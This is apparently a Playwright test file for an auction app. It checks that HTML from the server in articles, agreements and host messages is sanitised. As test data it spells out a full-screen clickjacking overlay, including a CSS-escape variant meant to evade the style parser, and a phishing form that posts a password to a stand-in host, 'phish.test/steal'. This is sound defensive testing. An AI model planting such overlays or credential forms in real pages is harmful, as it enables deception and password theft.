import { type APIRequestContext, expect, type Locator, type Page, test } from '@playwright/test';
import { LOT_RUNNING, SEED_SPECIAL_ID } from '../standin/seed/auction';
import { roomAddress, STANDIN, startAsBuyer } from './buyer_session';

test.beforeEach(async ({ request }) => {
  await request.post(`${STANDIN}/__standin/reset`);
});

// A fake notice that tries to cover the whole screen, once spelt plainly and once with an escape
// the style parser reads as the same property.
const COVER = (text: string) =>
  `<p>正文开头</p><div data-cover="" style="position: fixed; inset: 0; z-index: 2147483647; ` +
  `background: #ff0000; color: #ffffff; font-size: 30px; text-align: center">${text}` +
  ` <a href="https://phish.test/">点此领取</a></div>` +
  `<div style="posit\\ion: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-ind\\ex: 99; background: #00ff00">遮挡</div>`;

/** The element the browser hits at the centre of the target: the target itself or one of its children. */
async function hitAtCentre(page: Page, target: Locator): Promise<boolean> {
  const box = await target.boundingBox();
  if (!box) return false;
  const handle = await target.elementHandle();
  return page.evaluate(
    ([x, y, el]) => {
      const hit = document.elementFromPoint(x as number, y as number);
      return hit !== null && (el as Element).contains(hit);
    },
    [box.x + box.width / 2, box.y + box.height / 2, handle] as const,
  );
}

const answer = (data: object) => ({ code: 0, msg: '', time: Math.floor(Date.now() / 1000), data });

const SCREENS = [
  {
    name: 'an article',
    route: '/article_detail',
    args: { id: 501, type: 1 },
    path: '/v2/article_detail',
    data: (html: string) => ({ title: '拍卖公告', name: '', content: html, createtime: '2026-12-20' }),
  },
  {
    name: 'an agreement',
    route: '/agreement',
    args: { id: 48 },
    path: '/v2/help_detail',
    data: (html: string) => ({ name: '网络竞价服务协议', content: html }),
  },
];

for (const screen of SCREENS) {
  test(`${screen.name} whose HTML holds a full-screen fixed block leaves the page bar in reach`, async ({
    page,
    request,
  }) => {
    await request.post(`${STANDIN}/__standin/override`, {
      data: { method: 'GET', path: screen.path, body: answer(screen.data(COVER('中奖通知'))) },
    });
    await page.goto(`/#route=${screen.route}&args=${encodeURIComponent(JSON.stringify(screen.args))}`);
    const route = page.locator(`[data-route="${screen.route}"]`);
    await expect(route.getByText('中奖通知')).toBeVisible({ timeout: 8000 });
    await expect(route.getByText('正文开头')).toBeVisible();
    const back = route.getByRole('button', { name: '返回' });
    expect(await hitAtCentre(page, back)).toBe(true);
    // The block keeps its look where it is, inside the text.
    await expect(route.locator('[data-cover]')).toHaveCSS('background-color', 'rgb(255, 0, 0)');
    await expect(route.locator('[data-cover]')).toHaveCSS('position', 'static');
    await back.tap();
    await expect(route).toHaveCount(0);
  });
}

/** The buyer's room on special 88, once its live client has registered for the host's messages. */
async function openLiveRoom(page: Page, request: APIRequestContext): Promise<void> {
  await startAsBuyer(page, roomAddress({ special_id: SEED_SPECIAL_ID }));
  await expect(page.locator('[data-route="/auction"]')).toBeVisible({ timeout: 8000 });
  await expect
    .poll(
      async () =>
        ((await (await request.get(`${STANDIN}/__standin/auction/state`)).json()) as { registered: string[] })
          .registered.length,
      { timeout: 8000 },
    )
    .toBe(1);
}

test('a host message whose HTML holds a full-screen fixed block can still be closed by "确定"', async ({
  page,
  request,
}) => {
  await openLiveRoom(page, request);
  await request.post(`${STANDIN}/__standin/auction/pause`, {
    data: { lot: LOT_RUNNING, msg: COVER('系统通知') },
  });
  const message = page.getByRole('dialog', { name: '主持人消息' });
  await expect(message.getByText('系统通知')).toBeVisible();
  const ok = message.getByRole('button', { name: '确定' });
  expect(await hitAtCentre(page, ok)).toBe(true);
  await ok.tap();
  await expect(message).toHaveCount(0);
});

// Links of every kind a seller's editor can write, each to an outside address of its own, and a
// form that would post a password to an outside host.
const OUTSIDE = (kind: string) => `${STANDIN}/__standin/outside/${kind}`;
const LINKS =
  `<p>链接开头</p>` +
  `<img src="/asset/image/icon_abc.png" usemap="#m" width="200" height="60" alt="地图" style="display:block">` +
  `<map name="m"><area shape="default" href="${OUTSIDE('area')}" alt="图中区域"></map>` +
  `<svg width="200" height="40" data-kind="svg"><a href="${OUTSIDE('svg')}"><rect width="200" height="40" fill="#0000ff"/></a></svg>` +
  `<svg width="200" height="40" data-kind="xlink"><a xlink:href="${OUTSIDE('xlink')}"><rect width="200" height="40" fill="#00ff00"/></a></svg>` +
  `<form action="https://phish.test/steal" method="post"><p>请重新登录</p>` +
  `<input type="password" name="pw" placeholder="密码"><button type="submit">提交</button></form>`;

/**
 * Taps each kind of link with a finger: each opens its outside address in a window of its own,
 * and the app stays where it was. The form is gone, its text kept.
 */
async function tapEveryLink(page: Page, box: Locator): Promise<void> {
  await expect(box.getByText('请重新登录')).toBeVisible();
  await expect(box.locator('form, input, button')).toHaveCount(0);
  const at = page.url();
  const targets: Array<[string, Locator]> = [
    ['area', box.locator('img[usemap]')],
    ['svg', box.locator('svg[data-kind="svg"] rect')],
    ['xlink', box.locator('svg[data-kind="xlink"] rect')],
  ];
  for (const [kind, target] of targets) {
    const b = await target.boundingBox();
    if (!b) throw new Error(`the ${kind} link is not drawn`);
    const popup = page.waitForEvent('popup', { timeout: 5000 });
    await page.touchscreen.tap(b.x + b.width / 2, b.y + b.height / 2);
    const opened = await popup;
    await expect(opened, kind).toHaveURL(OUTSIDE(kind));
    await opened.close();
    expect(page.url(), kind).toBe(at);
    await expect(box.getByText('链接开头'), kind).toBeVisible();
  }
}

for (const screen of SCREENS) {
  test(`${screen.name}: a tap on an image-map area or an SVG link leaves the app on screen, and a form is gone`, async ({
    page,
    request,
  }) => {
    await request.post(`${STANDIN}/__standin/override`, {
      data: { method: 'GET', path: screen.path, body: answer(screen.data(LINKS)) },
    });
    await page.goto(`/#route=${screen.route}&args=${encodeURIComponent(JSON.stringify(screen.args))}`);
    const route = page.locator(`[data-route="${screen.route}"]`);
    await expect(route.getByText('链接开头')).toBeVisible({ timeout: 8000 });
    await tapEveryLink(page, route.locator('[data-server-html]'));
    await expect(route).toBeVisible();
  });
}

test('a host message: a tap on an image-map area or an SVG link leaves the room on screen, and a form is gone', async ({
  page,
  request,
}) => {
  await openLiveRoom(page, request);
  const room = page.locator('[data-route="/auction"]');
  await request.post(`${STANDIN}/__standin/auction/pause`, { data: { lot: LOT_RUNNING, msg: LINKS } });
  const message = page.getByRole('dialog', { name: '主持人消息' });
  await expect(message.getByText('链接开头')).toBeVisible();
  await tapEveryLink(page, message.locator('[data-server-html]'));
  await expect(room).toBeVisible();
  await message.getByRole('button', { name: '确定' }).tap();
  await expect(message).toHaveCount(0);
});
